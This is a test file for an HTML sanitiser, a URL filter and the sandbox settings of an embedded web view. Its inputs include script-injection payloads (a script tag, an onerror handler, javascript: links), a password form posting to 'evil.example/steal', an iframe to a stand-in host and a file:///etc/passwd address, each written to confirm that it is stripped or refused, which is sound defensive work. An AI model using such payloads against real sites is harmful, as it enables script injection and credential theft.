/*
 * Checks what server-sent HTML and addresses become after cleaning, picture styling and the choice
 * of a sandbox. Two tables compare whole output strings in opposite directions: markup that must
 * go, and markup that must come through unchanged. Refused addresses are expected as an empty
 * string, and sandbox cases are judged against one fixed app origin. The sanitiser works on a DOM,
 * so the test environment has to provide one.
 */
import { describe, expect, it } from 'vitest'
import { fitPictures, safeWebUrl, sanitizeHtml, webViewSandbox } from './html'

// Removing a tag does not always remove its text: the form case leaves the words of its button and
// textarea behind, while the rules of a style sheet go with their tag.
describe('sanitizeHtml', () => {
  // Three kinds of payload: a whole element, an attribute on an allowed tag, and a scheme inside
  // an allowed attribute. The two allow-lists settle the first two; `href` itself is allowed, so
  // the last depends on the sanitiser's own check of addresses.
  it('removes scripts, event handlers and javascript: links and keeps formatting', () => {
    const out = sanitizeHtml('<p style="color:red"><b>规则</b><script>alert(1)</script><img src="x.png" onerror="alert(2)"><a href="javascript:alert(3)">链接</a></p>')
    expect(out).not.toMatch(/script|onerror|javascript:/i)
    expect(out).toContain('<b>规则</b>')
    expect(out).toContain('style="color:red"')
    expect(out).toContain('<img src="x.png">')
  })

  // Most of these pass the sanitiser's own defaults; only the allow-list stops them:
  // controls that post or take input, style sheets that restyle the whole app, ids
  // and names that shadow the page's own, tracking data, SVG, media that plays by itself.
  it.each([
    ['a form with its controls', '<form action="https://evil.example/steal"><input name="pw" type="password"><button type="submit">提交</button><textarea>说明</textarea></form>', '提交说明'],
    ['a style sheet', '<p>正文</p><style>body{display:none}</style>', '<p>正文</p>'],
    ['ids, names and data attributes', '<p id="top" name="n" data-track="1" class="note">正文</p>', '<p class="note">正文</p>'],
    ['SVG', '<svg width="10"><circle r="5"></circle></svg><p>正文</p>', '<p>正文</p>'],
    ['autoplaying video and audio', '<video src="a.mp4" autoplay></video><audio src="b.mp3" autoplay></audio>', ''],
    ['a drop-down', '<p>正文</p><select><option>一</option></select>', '<p>正文</p>一'],
    ['embedded pages', '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">', ''],
  ])('removes %s', (_name, html, expected) => expect(sanitizeHtml(html)).toBe(expected))

  // Each string is written the way the DOM serialises it, with double-quoted attributes, no
  // self-closing slash and an explicit tbody. A new case in another spelling would fail even if
  // nothing had been removed.
  it.each([
    ['links', '<a href="https://shop.example/rule" title="规则">链接</a>'],
    ['line breaks', '<p>第一行<br>第二行</p>'],
    ['lists', '<ul><li>一</li></ul><ol><li>二</li></ol>'],
    ['tables with spanning cells', '<table><thead><tr><th>项</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">值</td></tr></tbody></table>'],
    ['pictures with their size', '<img src="https://cdn.example/a.png" alt="图" width="100" height="50">'],
    ['old-style fonts and alignment', '<font color="red" size="3">红</font><p align="center" style="color:red">中</p>'],
    ['headings, quotes, rules, sub- and superscripts', '<h2>标题</h2><blockquote>引</blockquote><hr><sub>下</sub><sup>上</sup><small>小</small>'],
    ['sections and figures', '<section><article><figure><img src="a.png"><figcaption>图注</figcaption></figure></article></section>'],
  ])('keeps %s as they are', (_name, html) => expect(sanitizeHtml(html)).toBe(html))

  // Non-strings are turned away before the sanitiser is called, so 5 gives '' and not '5'.
  it.each([null, undefined, 5, ''])('turns %j into an empty text', (value) => expect(sanitizeHtml(value)).toBe(''))
})

describe('fitPictures', () => {
  it('styles every picture tag in any letter case', () => {
    // The match ignores case but the replacement is lower case, so IMG comes out as img. HTML
    // keeps the first of two attributes with the same name, so the inserted style wins over one
    // the picture already carries.
    expect(fitPictures('<IMG src="a"><img src="b">')).toBe(
      '<img style="max-width:100%;height:auto;display:block;" src="a"><img style="max-width:100%;height:auto;display:block;" src="b">',
    )
  })
})

// An accepted address comes back in the normalised form of `URL.href`; the accepted rows are
// already in that form and so look unchanged. Empty text makes the URL constructor throw, which
// also ends in ''.
describe('safeWebUrl', () => {
  it.each([
    ['https://kf.example/chat?id=1', 'https://kf.example/chat?id=1'],
    ['http://localhost:8080/x', 'http://localhost:8080/x'],
    ['javascript:alert(1)', ''],
    ['data:text/html,<b>x</b>', ''],
    ['file:///etc/passwd', ''],
    ['', ''],
    [undefined, ''],
  ])('%s → %j', (input, expected) => expect(safeWebUrl(input)).toBe(expected))
})

// An origin is scheme, host and port, so 8443 makes an address on the same host foreign, while the
// path plays no part.
describe('webViewSandbox', () => {
  it.each([
    ['another origin keeps its own', 'https://kf.example/chat', 'allow-scripts allow-forms allow-same-origin'],
    ['the app\'s own origin is kept out of the app\'s store', 'https://app.example/files/chat.html', 'allow-scripts allow-forms'],
    ['another port is another origin', 'https://app.example:8443/chat', 'allow-scripts allow-forms allow-same-origin'],
  ])('%s', (_name, address, expected) => {
    const sandbox = webViewSandbox(address, 'https://app.example')
    expect(sandbox).toBe(expected)
    expect(sandbox).not.toContain('allow-top-navigation')
  })
})
